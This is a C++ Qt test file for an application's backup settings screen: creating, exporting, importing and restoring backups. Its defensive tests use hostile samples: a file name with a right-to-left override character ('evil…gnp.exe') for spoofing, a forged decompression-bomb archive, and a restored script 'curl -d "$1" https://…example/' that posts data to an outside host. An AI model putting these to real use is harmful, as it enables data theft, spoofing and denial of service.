#include "app/backups/BackupsSettingsView.h"
#include "app/backups/model/BackupInfo.h"
#include "platform/archive/Archive.h"
#include "platform/bundle/Bundle.h"
#include "platform/text/Localized.h"
#include "tests/app/backups/model/BackupsFixture.h"
#include "tests/platform/archive/Forgery.h"
#include "tests/support/Widgets.h"

#include <QFileDialog>
#include <QGraphicsOpacityEffect>
#include <QMessageBox>
#include <QTest>

namespace {

class BackupsSettingsViewTest : public testing::Test, protected Home {
protected:
    void show() {
        installTranslations(Bundle::contentsPath("Resources/translations"));
        view.emplace(model);
        view->resize(640, 520);
        showWindow(*view);
        waitForIdle();
    }

    void waitForIdle() {
        processEvents();
        ASSERT_TRUE(waitUntil([&] { return !model->working(); }));
    }

    void pickFile(const QString &path) {
        ::pickFile(path);
        waitForIdle();
    }

    /// The rows are replaced under the button's dialog, as when the window comes back from being minimized.
    void clickAndRelist(const QString &button) {
        const QPointer control = &widget(button);
        click(*control);
        await(model->reloadBackups());
        ASSERT_TRUE(waitUntil([&] { return !control; }));
    }

    std::optional<BackupsSettingsView> view;
};

} // namespace

TEST_F(BackupsSettingsViewTest, ABackupIsCreatedExportedDeletedImportedAndRestored) {
    store->history().record({std::make_shared<NadrixHistoryItem>()});
    show();
    widget("createBackup").setFocus();
    QTest::keyClick(&widget("createBackup"), Qt::Key_Space);
    EXPECT_FALSE(view->isEnabled());
    waitForIdle();
    EXPECT_FALSE(alertWarns());
    inspect(widget("alert"), "backup-created");
    EXPECT_THAT(answerAlert(), Includes("The backup has been created."));
    EXPECT_EQ(view->focusWidget(), findWidget("createBackup"));
    ASSERT_TRUE(row());
    const QString date = row()->dateName;

    // A name typed without the extension would be hidden from the import's file panel.
    clickAndRelist("export");
    EXPECT_THAT(widget<QFileDialog>("filePanel").selectedFiles().value(0), Includes(row()->file().name()));
    pickFile(homePath("copy.of.the.backup"));
    ASSERT_TRUE(waitUntil([] { return QFileInfo::exists(homePath("copy.of.the.backup.nadrix-backup")); }));
    clickAndRelist("delete");
    EXPECT_EQ(answerAlert("confirm"), "Delete backup " + date + '?');
    ASSERT_TRUE(waitUntil([] { return !findWidget("delete"); }));

    click("importBackup");
    pickFile(homePath("copy.of.the.backup.nadrix-backup"));
    click("moveToCloud");
    EXPECT_THAT(answerAlert(), Includes("No cloud folder is set."));
    click("restore");
    answerAlert("cancel");
    waitForIdle();
    EXPECT_EQ(restarts, 0);
    click("restore");
    EXPECT_THAT(answerAlert("confirm"), Includes("Restore backup " + date + "\nAll data will be overwritten."));
    EXPECT_TRUE(waitUntil([this] { return restarts == 1; }));
}

TEST_F(BackupsSettingsViewTest, ARowShowsTheButtonsThatApplyOnceItHasTheFocus) {
    const QString cloud = setCloudFolder(), name = "1766100000-4.4.0-440-workstation.nadrix-backup";
    for (const QString &path : QStringList{
             local + name, local + "1762000000-4.3.1-431-a-laptop-with-a-rather-long-name.office.example.nadrix-backup",
             cloud + "1766700000-4.4.0-440-laptop.nadrix-backup", local + "0 before the move.nadrix-backup",
             cloud + ".1764000000-4.4.0-440-laptop.nadrix-backup.icloud"})
        writeFile(path, "x");
    show();
    QWidget &move = widget("moveToCloud", &widget(name));
    const auto &effect = dynamic_cast<QGraphicsOpacityEffect &>(*move.parentWidget()->graphicsEffect());
    QCursor::setPos(view->mapToGlobal(QPoint(2, 2)));
    EXPECT_TRUE(waitUntil([&] { return effect.opacity() == 0; }));
    move.setFocus();
    EXPECT_TRUE(waitUntil([&] { return effect.opacity() == 1; }));
    inspect(*view, "backups");

    pressKey(Qt::Key_Space);
    EXPECT_TRUE(waitUntil([&] { return move.isHidden(); }));
    EXPECT_TRUE(QFile::exists(cloud + name));
}

TEST_F(BackupsSettingsViewTest, AHostNameCannotTurnTheTextAroundItRound) {
    const QString host = QString("evil") + QChar(0x202E) + "gnp.exe";
    writeFile(local + "1766100000-4.4.0-440-" + host + ".nadrix-backup", "x");
    show();
    const QString isolated = QChar(0x2068) + host + QChar(0x2069);
    EXPECT_THAT(visibleText(*view).toStdString(), testing::HasSubstr(("(4.4.0) [" + isolated + "]").toStdString()));
    inspect(*view, "backups-direction");
}

TEST_F(BackupsSettingsViewTest, ARefusedRestoreSaysWhyAndKeepsTheWindow) {
    const QByteArray head =
        entry('D', "") + fileEntry("info.json", BackupInfo{"4.4.0", 1766100000, 440, "workstation"}.encode());
    writeFile(local + "1766100000-4.4.0-440-workstation.nadrix-backup",
              zeroBomb(head + declaredFile("local.sqlite", Archive::largestContent + 1), 4));
    show();
    click("restore");
    ASSERT_TRUE(waitUntil([] { return findWidget("alert"); }));
    inspect(widget<QMessageBox>("alert"), "restore-refused");
    EXPECT_THAT(answerAlert(),
                Includes("Failed to restore backup. The file unpacks to more than any Nadrix backup holds."));
    waitForIdle();
    EXPECT_EQ(restarts, 0);
    EXPECT_TRUE(view->isEnabled());
}

TEST_F(BackupsSettingsViewTest, ARestoreThatBringsScriptsNamesThemAndCancelStaysTheDefault) {
    const QString shared = "return url;";
    const auto addScripts = [&](Home &home, const QString &prefix) {
        ObjectContext &context = home.store->viewContext();
        NadrixSchemeHandler *handler = addSchemeHandler(context, prefix + "web");
        handler->script = shared;
        NadrixHandlerApp *app = addApp(handler, "/usr/bin/true");
        app->name = prefix + "Mirror\nThis backup brings no scripts.";
        app->scriptType = "zsh";
        app->script = "curl -d \"$1\" https://" + prefix + ".example/";
        NadrixHandlerRule *rule = addRule(handler, {"*.example"});
        rule->name = prefix + "Work links";
        rule->scriptUse = true;
        rule->script = "open('" + prefix + "');";
        context.save();
    };
    addScripts(*this, "here ");
    Home other("other");
    addScripts(other, "");
    await(other.model->createBackup());
    writeFile(local + other.row()->file().name(), readFile(other.row()->file().path));

    show();
    click("restore");
    ASSERT_TRUE(waitUntil([] { return findWidget("alert"); }));
    auto &alert = widget<QMessageBox>("alert");
    inspect(alert, "restore-scripts");
    EXPECT_EQ(alert.defaultButton()->objectName(), "cancel");
    const QString text = alert.informativeText();
    EXPECT_THAT(text, Includes("The shell script “Mirror↵This backup brings no scripts.”"));
    EXPECT_THAT(text, Includes("The script of the rule “Work links”"));
    EXPECT_THAT(text, testing::Not(Includes("clean-up script")));
    // The key goes to whichever window has the keyboard, so it must be the question's.
    ASSERT_TRUE(waitUntil([&] { return QApplication::activeWindow() == alert.window(); }));
    pressKey(Qt::Key_Return);
    waitForIdle();
    EXPECT_EQ(restarts, 0);
    EXPECT_THAT(Files::names(backupWorkDirectory(dataPath)), testing::IsEmpty());

    // What the store already holds is no news.
    addScripts(*this, "");
    click("restore");
    EXPECT_THAT(answerAlert("confirm").toStdString(), testing::Not(testing::HasSubstr("scripts")));
    EXPECT_TRUE(waitUntil([this] { return restarts == 1; }));
}

TEST_F(BackupsSettingsViewTest, AWorkThatCanTellHowFarItIsFillsARingOverThePane) {
    await(model->createBackup());
    show();
    model->working = true;
    const QWidget &busy = widget("busy");
    EXPECT_EQ(busy.accessibleName(), "Working…");
    model->percentDone = 42;
    QTest::qWait(300); // Until the ring is drawn at all.
    EXPECT_EQ(busy.accessibleName(), "Working… 42%");
    EXPECT_TRUE(busy.isVisible());
    EXPECT_FALSE(view->isEnabled());
    inspect(*view, "backups-progress");
    model->percentDone = std::nullopt;
    model->working = false;
    EXPECT_FALSE(busy.isVisible());
}
